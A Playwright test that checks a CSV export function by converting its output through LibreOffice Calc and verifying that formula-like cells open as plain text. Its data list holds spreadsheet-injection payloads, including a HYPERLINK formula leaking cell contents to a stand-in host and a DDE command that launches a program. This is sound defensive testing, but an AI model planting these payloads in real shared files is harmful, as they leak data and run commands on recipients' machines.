import { expect, test } from '@playwright/test';
import JSZip from 'jszip';
import { spawnSync } from 'node:child_process';
import { mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';

import { rowsToCsv } from 'tovix-app/src/services/csv';

// LibreOffice's CSV import options, by position: comma (44) between fields, double quote (34)
// around text, UTF-8 (76), from line 1, standard format for every column, English (US), quoted
// fields not forced to text, special numbers detected, three export-only tokens, spaces kept,
// export-only sheet choice, and "evaluate formulas" on. That last one makes Calc run a cell
// beginning with "=" exactly as if it had been typed: the worst case for a shared file.
const csvImport = 'CSV:44,34,76,1,,1033,false,true,false,false,false,-1,true';

/** A hostile robot's cells, each with the text the spreadsheet must show for it. */
const hostile: [value: string, shownAs: string][] = [
  ['=1+1', "'=1+1"],
  [
    '=HYPERLINK("http://evil.test/?"&A1,"Click me")',
    '\'=HYPERLINK("http://evil.test/?"&A1,"Click me")',
  ],
  ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
  ['+1+2', "'+1+2"],
  ['-2+3', "'-2+3"],
  ['-12.50', "'-12.50"],
  ['@SUM(1,2)', "'@SUM(1,2)"],
  ['\t=1+1', "'\t=1+1"],
  // Calc keeps a line break inside a cell as a line feed, whatever the file had.
  ['\r=1+1', "'\n=1+1"],
  ['=1+1\r\n=2+2', "'=1+1\n=2+2"],
  ['plain, with a comma', 'plain, with a comma'],
  ['say "hi", then =1+1', 'say "hi", then =1+1'],
  ['two\nlines', 'two\nlines'],
  ['a=b', 'a=b'],
  ["'already quoted", "'already quoted"],
  ['Café 東京', 'Café 東京'],
];

/** Column names are cells too. */
const columns: [name: string, shownAs: string][] = [
  ['=Title', "'=Title"],
  ['+Price', "'+Price"],
  ['Notes, "more"', 'Notes, "more"'],
  ['@Who', "'@Who"],
];

function soffice(): string | undefined {
  const probe = spawnSync('soffice', ['--version'], { encoding: 'utf8' });
  return probe.status === 0 ? probe.stdout.trim() : undefined;
}

interface Cell {
  type: string;
  formula: boolean;
  text: string;
}

function decodeXml(text: string): string {
  return (
    text
      .replace(/&#x([0-9a-f]+);/gi, (_, hex: string) => String.fromCodePoint(parseInt(hex, 16)))
      .replace(/&#(\d+);/g, (_, decimal: string) => String.fromCodePoint(Number(decimal)))
      .replace(
        /&(lt|gt|quot|apos|amp);/g,
        (_, name: string) => ({ lt: '<', gt: '>', quot: '"', apos: "'", amp: '&' })[name] ?? '',
      )
      // OOXML's own escape for characters XML cannot carry, such as a carriage return.
      .replace(/_x([0-9A-F]{4})_/g, (_, hex: string) => String.fromCharCode(parseInt(hex, 16)))
  );
}

/** The text runs of one shared string or inline string, phonetic hints left out. */
function runsText(xml: string): string {
  const runs = xml.replace(/<rPh\b.*?<\/rPh>/gs, '').matchAll(/<t(?:\s[^>]*)?>(.*?)<\/t>/gs);
  return [...runs].map((run) => decodeXml(run[1])).join('');
}

/** Every cell of the first sheet by its reference ("B2"): its type, a formula or not, its text. */
async function readSheet(xlsx: Buffer): Promise<Map<string, Cell>> {
  const zip = await JSZip.loadAsync(xlsx);
  const sheet = await zip.file('xl/worksheets/sheet1.xml')?.async('string');
  if (sheet === undefined) throw new Error('the workbook has no first sheet');
  const sharedXml = (await zip.file('xl/sharedStrings.xml')?.async('string')) ?? '';
  const shared = [...sharedXml.matchAll(/<si>(.*?)<\/si>/gs)].map((item) => runsText(item[1]));

  const cells = new Map<string, Cell>();
  for (const match of sheet.matchAll(/<c\s([^>]*?)(?:\/>|>(.*?)<\/c>)/gs)) {
    const attributes = match[1];
    const body = match[2] ?? '';
    const ref = /\br="([A-Z]+\d+)"/.exec(attributes)?.[1];
    if (ref === undefined) throw new Error(`a cell without a reference: ${match[0]}`);
    const type = /\bt="(\w+)"/.exec(attributes)?.[1] ?? 'n';
    const value = /<v>(.*?)<\/v>/s.exec(body)?.[1];
    const formula = /<f[\s>/]/.test(body);
    // A styled cell with nothing in it is still empty.
    if (value === undefined && !formula && type !== 'inlineStr') continue;
    let text: string;
    if (type === 's') text = shared[Number(value)];
    else if (type === 'inlineStr') text = runsText(body);
    else text = decodeXml(value ?? '');
    cells.set(ref, { type, formula, text });
  }
  return cells;
}

function columnLetter(index: number): string {
  let letters = '';
  for (let n = index + 1; n > 0; n = Math.floor((n - 1) / 26))
    letters = String.fromCharCode(65 + ((n - 1) % 26)) + letters;
  return letters;
}

test('a hostile robot’s CSV opens in a spreadsheet program as text only', async () => {
  const version = soffice();
  if (process.env.CI) expect(version, 'CI must install LibreOffice Calc (soffice)').toBeDefined();
  test.skip(
    version === undefined,
    'LibreOffice is not installed (no soffice on PATH): apt-get install libreoffice-calc-nogui',
  );
  test.setTimeout(120_000);

  // Each hostile value sits in every column, and a second row leaves one column out.
  const rows = hostile.map(([value]) => Object.fromEntries(columns.map(([name]) => [name, value])));
  rows.push({ [columns[0][0]]: '=1+1' });
  const csv = rowsToCsv(rows);

  const folder = await mkdtemp(join(tmpdir(), 'tovix-csv-'));
  try {
    await writeFile(join(folder, 'hostile.csv'), csv, 'utf8');
    // The same import of a plain formula must give a formula, or the check proves nothing.
    await writeFile(join(folder, 'control.csv'), '\uFEFFa,b\r\n=1+1,"=2+3"', 'utf8');
    const converted = spawnSync(
      'soffice',
      [
        // A profile of its own, so a running LibreOffice or a user's settings do not interfere.
        `-env:UserInstallation=${pathToFileURL(join(folder, 'profile')).href}`,
        '--headless',
        '--norestore',
        `--infilter=${csvImport}`,
        '--convert-to',
        'xlsx',
        '--outdir',
        folder,
        join(folder, 'hostile.csv'),
        join(folder, 'control.csv'),
      ],
      { encoding: 'utf8', timeout: 100_000 },
    );
    expect(converted.status, `soffice failed: ${converted.stderr}`).toBe(0);

    const control = await readSheet(await readFile(join(folder, 'control.xlsx')));
    expect(control.get('A2')).toMatchObject({ formula: true, text: '2' });
    expect(control.get('B2')).toMatchObject({ formula: true, text: '5' });

    const sheet = await readSheet(await readFile(join(folder, 'hostile.xlsx')));
    const expected = new Map<string, string>();
    columns.forEach(([, shownAs], c) => expected.set(`${columnLetter(c)}1`, shownAs));
    hostile.forEach(([, shownAs], r) =>
      columns.forEach((_, c) => expected.set(`${columnLetter(c)}${r + 2}`, shownAs)),
    );
    expected.set(`A${hostile.length + 2}`, "'=1+1");

    expect([...sheet.entries()].filter(([, cell]) => cell.formula)).toEqual([]);
    expect([...sheet.entries()].filter(([, cell]) => cell.type !== 's')).toEqual([]);
    expect(Object.fromEntries([...sheet].map(([ref, cell]) => [ref, cell.text]))).toEqual(
      Object.fromEntries(expected),
    );
  } finally {
    await rm(folder, { recursive: true, force: true });
  }
});
